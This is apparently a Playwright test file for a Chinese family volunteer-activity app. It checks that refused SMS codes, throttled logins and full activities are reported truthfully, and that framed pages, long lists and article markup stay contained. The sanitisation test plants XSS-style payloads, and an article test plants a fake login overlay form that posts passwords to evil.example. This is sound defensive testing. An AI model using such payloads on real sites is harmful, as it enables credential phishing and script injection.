// What the parent is told is true: refusals in the server's words, never shown as success.
import type { Page } from '@playwright/test';
import { test, expect, signIn, toast, push, DEMO, type DevServer } from './fixtures';

const codeButton = (page: Page) => page.locator('.code-button');

/**
 * Counts the codes stored for a number. A refused request must leave this unchanged, whatever the
 * screen says.
 */
function smsCount(server: DevServer, tel: string): number {
  return (server.db.prepare('SELECT COUNT(*) AS n FROM smsCodes WHERE tel = ?').get(tel) as { n: number }).n;
}
/**
 * The highest id is the newest code. At least one must exist, since a missing row would make
 * reading `code` throw.
 */
function lastCode(server: DevServer, tel: string): string {
  return (server.db.prepare('SELECT code FROM smsCodes WHERE tel = ? ORDER BY id DESC LIMIT 1').get(tel) as { code: string }).code;
}

test.describe('code requests the server refuses', () => {
  test('a resend within the gap says so, and the code already received still works', async ({ app, server }) => {
    const tel = '13912340001';
    await app.getByRole('button', { name: '注册账号' }).click();
    const number = app.getByPlaceholder('请输入手机号码');
    await number.fill(tel);
    await expect(codeButton(app)).toBeEnabled();
    await codeButton(app).click();
    await expect(codeButton(app)).toHaveText('已发送（59）');
    // The button may change before the server has stored the code, so the count is polled before
    // the code is read.
    await expect.poll(() => smsCount(server, tel)).toBe(1);
    // Kept from before the refused resend, to prove at the end that the refusal didn't replace it.
    const received = lastCode(server, tel);
    // editing a digit and putting it back looks the number up again and frees the button
    await number.fill(tel.slice(0, 10));
    await expect(codeButton(app)).toBeDisabled();
    await number.pressSequentially(tel.slice(10));
    await expect(number).toHaveValue(tel);
    await expect(app.locator('.account-message')).toHaveText('获取验证码进行注册吧！');
    await expect(codeButton(app)).toBeEnabled();
    await codeButton(app).click();
    await expect(toast(app)).toContainText('发送过于频繁，请稍后再试');
    // The refused request must not start the countdown again: the label is back to its first form.
    await expect(codeButton(app)).toHaveText('获取验证码');
    expect(smsCount(server, tel)).toBe(1);
    await app.getByPlaceholder('手机验证码').fill(received);
    await app.getByRole('button', { name: '下一步' }).click();
    await expect(app).toHaveURL(/#\/registerNext$/);
  });

  test('a password by SMS refused within the gap shows no success text', async ({ app, server }) => {
    const tel = '13800000009';
    // Starts from the login screen, where the first round ends too, so the same steps can be run
    // twice.
    const ask = async () => {
      await app.getByRole('button', { name: '忘记密码' }).click();
      await app.getByPlaceholder('请输入手机号码').fill(tel);
      await app.getByRole('button', { name: '提交' }).click();
    };
    await ask();
    await expect(app.locator('.van-dialog')).toContainText('提交成功，密码会以短信的形式发送到手机上');
    await expect(toast(app)).toContainText('验证码将发送至手机，请注意查收');
    await app.locator('.van-dialog').getByRole('button', { name: '确定' }).click();
    await expect(app).toHaveURL(/#\/login$/);
    // Taken after the accepted request, so the second round is compared with whatever total the
    // first one left.
    const sent = smsCount(server, tel);
    await ask();
    await expect(toast(app)).toContainText('发送过于频繁，请稍后再试');
    // A closed dialog may remain in the document, so only a visible one would count as a success
    // text.
    await expect(app.locator('.van-dialog:visible')).toHaveCount(0);
    await expect(app).toHaveURL(/#\/getPassword$/);
    expect(smsCount(server, tel)).toBe(sent);
  });
});

test('a throttled login says so and when to try again, even with the right password', async ({ app, server }) => {
  // These wrong passwords go straight to the server, so the form is used just once, with the right
  // password, when the limit has already been reached.
  for (let i = 0; i < 8; i++) {
    await app.request.post(`${server.url}vlorLogin/vlorLogin.action?userName=${DEMO.two}&userPass=wrong00&userType=1`);
  }
  await app.getByPlaceholder('请输入手机号').fill(DEMO.two);
  await app.getByPlaceholder('请输入密码').fill(DEMO.password);
  await app.getByRole('button', { name: '登录' }).click();
  // The number of seconds depends on timing, so any digits match, while the anchors hold the rest
  // of the message to the exact words.
  await expect(toast(app)).toHaveText(/^登录失败次数过多，请稍后再试（\d+秒后可再试）$/);
  await expect(app).toHaveURL(/#\/login$/);
});

test.describe('participation the server refuses', () => {
  test('a place taken by someone else after the page loaded: "报名" again, with the reason', async ({ app, server }) => {
    // A base of 19 leaves room for the page to offer the button. Raising it to 20 after the page
    // has loaded fills the activity behind its back, so only the server can know when the button
    // is pressed.
    server.db.prepare('UPDATE activities SET enrolledBase = 19 WHERE id = 4041').run();
    await signIn(app);
    await app.evaluate(() => {
      localStorage.setItem('vlorDirectedResourceId', '4041');
      localStorage.setItem('type', '1033');
    });
    await push(app, 'activityTypeInfo-detail');
    // Without the exact match, "已报名" would also satisfy the name and the check after the refusal
    // would prove nothing.
    const enrol = app.locator('.participation').getByRole('button', { name: '报名', exact: true });
    await expect(enrol).toBeVisible();
    server.db.prepare('UPDATE activities SET enrolledBase = 20 WHERE id = 4041').run();
    await enrol.click();
    await app.locator('.van-dialog').getByRole('button', { name: '确定' }).click();
    await expect(toast(app)).toContainText('报名人数已达上限！');
    // The button is back and the enrolled text absent, so the refusal isn't drawn as a success.
    await expect(enrol).toBeVisible();
    await expect(app.locator('.participation')).not.toContainText('已报名');
  });

  test('a volunteer post filled meanwhile stays open to try another', async ({ app, server }) => {
    await signIn(app);
    await push(app, 'familyVolunteerHome');
    await app.getByRole('button', { name: /校门口护学岗志愿者/ }).click();
    await expect(app).toHaveURL(/#\/volunteerDetail$/);
    const posts = app.locator('.station');
    // The filter is evaluated at each use, so a post that loses its button drops out of it. That
    // is why the count and the name are read before the click.
    const open = posts.filter({ has: app.getByRole('button', { name: '报名', exact: true }) });
    await expect(open.first()).toBeVisible();
    const openCount = await open.count();
    const name = (await open.first().locator('.station-name').textContent())!.trim();
    // Fills only the post about to be tried, after the page has drawn it as open.
    server.db.prepare('UPDATE stations SET needPersonNumber = 0 WHERE activityId = 4051 AND stationName = ?').run(name);
    await open.first().getByRole('button', { name: '报名', exact: true }).click();
    await app.locator('.van-dialog').getByRole('button', { name: '确定' }).click();
    await expect(toast(app)).toContainText('该岗位报名人数已满！');
    // The same number of open posts means that neither the refused post nor the others lost their
    // button.
    await expect(open).toHaveCount(openCount);
    await expect(app.locator('.stations')).not.toContainText('已报名其他岗位');
  });
});

test.describe('outside pages', () => {
  test('a link that is no web address says it cannot be opened', async ({ app, server }) => {
    // The address is replaced before signing in, so the list is loaded with a link whose scheme
    // isn't a web one.
    server.db.prepare("UPDATE activities SET h5Link = 'javascript:alert(1)' WHERE id = 4044").run();
    await signIn(app);
    await push(app, 'activityAreaHome');
    const society = app.locator('.kind-section', { hasText: '社会活动' });
    await society.getByRole('button', { name: '更多' }).click();
    await expect(app).toHaveURL(/#\/activityTypeInfo$/);
    const item = app.getByRole('button', { name: /湿地公园亲子研学/ });
    // the list pages three at a time as it is scrolled
    await expect(async () => {
      await app.evaluate(() => window.scrollTo(0, document.body.scrollHeight));
      await expect(item).toBeVisible({ timeout: 1000 });
    }).toPass({ timeout: 15_000 });
    await item.click();
    await expect(toast(app)).toContainText('该链接无法打开！');
    await expect(app).toHaveURL(/#\/activityTypeInfo$/);
  });

  const frames = [
    ['on the app\'s own origin it gets no storage of its own', (url: string) => url, false],
    ['on a host of its own it keeps its storage', (url: string) => url.replace('127.0.0.1', 'localhost'), true],
  ] as const;
  for (const [title, address, ownStorage] of frames) {
    test(`a framed page ${title}`, async ({ app, server }) => {
      await signIn(app);
      const link = address(server.url + 'activity-page/4044');
      // The screen takes the address to frame from this key, so it is set before the screen opens.
      await app.evaluate((l) => localStorage.setItem('h5Link', l), link);
      await push(app, 'volunteerDetailForType');
      const sandbox = await app.locator('iframe.outside-page').getAttribute('sandbox');
      // Without the allow-same-origin token a sandboxed page gets an opaque origin and no storage.
      // The tokens are compared whole, and a missing attribute gives undefined, which fails both
      // cases.
      expect(sandbox?.split(' ').includes('allow-same-origin')).toBe(ownStorage);
    });
  }
});

test('two messages in a row are both readable', async ({ app }) => {
  // Takes effect at the next navigation, which is why the page is reloaded below before anything
  // is typed.
  await app.addInitScript(() => {
    const seen: { text: string; at: number }[] = [];
    (window as unknown as { __toasts: typeof seen }).__toasts = seen;
    // Watches the whole document, because the script runs before the app has drawn anything. Many
    // mutations can fire while one toast is up, so a text is recorded only when it differs from
    // the last one.
    new MutationObserver(() => {
      document.querySelectorAll('.van-toast__text').forEach((el) => {
        const t = el.textContent ?? '';
        if (seen.at(-1)?.text !== t) seen.push({ text: t, at: performance.now() });
      });
    }).observe(document, { childList: true, subtree: true, characterData: true });
  });
  await app.reload();
  await app.getByPlaceholder('请输入手机号').fill('1');
  await app.getByRole('button', { name: '登录' }).click();
  await app.getByPlaceholder('请输入手机号').fill(DEMO.one);
  await app.getByPlaceholder('请输入密码').fill('1');
  await app.getByRole('button', { name: '登录' }).click();
  // Compares the full list, so both messages must appear once and in order. The first comes from
  // the one-character user name, the second from the one-character password.
  await expect.poll(() => app.evaluate(() => (window as unknown as { __toasts: { text: string }[] }).__toasts.map((t) => t.text)), { timeout: 6000 }).toEqual([
    '用户名为字母数字下划线且长度为6~20',
    '密码为字母数字下划线且长度为6~20',
  ]);
  const [a, b] = await app.evaluate(() => (window as unknown as { __toasts: { at: number }[] }).__toasts.map((t) => t.at));
  // The times are those of each text's first appearance, so the first message stood for at least
  // 1,400 ms before the second replaced it.
  expect(b - a).toBeGreaterThanOrEqual(1400);
});

test('an article shows no form, field or layer of its own, only its text', async ({ app, server }) => {
  // Stored before the article is opened. The markup mixes plain text with a fixed layer, a form,
  // an absolutely placed paragraph, a script and an image whose error handler would run.
  server.db.prepare('UPDATE articles SET brief = ? WHERE id = 2001').run(
    '<p>正文开始</p><div style="position:fixed;inset:0;z-index:9999;background:#fff"><form action="https://evil.example/steal">' +
      '<p>登录已过期，请重新输入密码</p><input name="p" type="password"><button>确定</button></form></div>' +
      '<p style="color: #c62828; position: absolute; top: 0">提示文字</p><script>window.__ran = 1</script><img src="x" onerror="window.__ran = 2">',
  );
  await signIn(app);
  await app.evaluate(() => {
    localStorage.setItem('vlorDirectedResourceId', '2001');
    localStorage.setItem('articleTitleNum', '0');
  });
  await push(app, 'takeArticle');
  const body = app.locator('.reader-text');
  await expect(body).toContainText('正文开始');
  // This sentence sits inside the form, so dropping the form must not drop its text.
  await expect(body).toContainText('登录已过期');
  await expect(body.locator('form, input, button, textarea, select')).toHaveCount(0);
  // Reads the computed position of every element in the text, which covers the layer and the
  // coloured paragraph alike, however the style was given.
  const positions = await body.evaluate((el) => [...el.querySelectorAll('*')].map((e) => getComputedStyle(e).position));
  expect(positions.filter((p) => p !== 'static' && p !== 'relative')).toEqual([]);
  // The script would set 1 and the image's error handler 2, so undefined means neither has run.
  expect(await app.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
});

test('an answer of 5,000 activities or 1,000 family slides draws a bounded number of rows', async ({ app }) => {
  await signIn(app);
  // Builds `n` rows from their index, so each has an id of its own: the activities run from 90000
  // to 94999.
  const rows = (n: number, make: (i: number) => Record<string, unknown>) => Array.from({ length: n }, (_, i) => make(i));
  await app.route('**/activity/queryAppActivityByType.do**', (route) =>
    route.fulfill({ json: { isSuccess: true, errCode: '', data: rows(5000, (i) => ({ vlorDirectedResourceId: String(90000 + i), title: '活动' + i, activityType: 1033, brief: 'b', pureResourceList: [] })) } }),
  );
  await app.route('**/activity/findNewChildrenActivityTen.action**', (route) =>
    route.fulfill({ json: { isSuccess: true, errCode: '', data: rows(1000, (i) => ({ developmentId: String(i), createTime: '2026-01-01 10:00:00', developmentComment: '家庭活动' + i, developmentImgURL: [] })) } }),
  );
  await push(app, 'activityAreaHome');
  // A count doesn't wait, so the first slide has to be there before the limit is checked;
  // otherwise 0 would pass.
  await expect(app.locator('.family-swipe .van-swipe-item').first()).toBeAttached();
  expect(await app.locator('.family-swipe .van-swipe-item').count()).toBeLessThanOrEqual(12);
  // The list screen reads its kind and group from these keys, so they are set before it opens.
  await app.evaluate(() => {
    localStorage.setItem('type', '1033');
    localStorage.setItem('groupId', '-999');
  });
  await push(app, 'activityTypeInfo');
  await expect(app.locator('.activity-summary').first()).toBeVisible();
  // Of the 5,000 activities answered, at most 100 may be in the document at first, before any
  // scrolling.
  expect(await app.locator('.activity-summary').count()).toBeLessThanOrEqual(100);
});
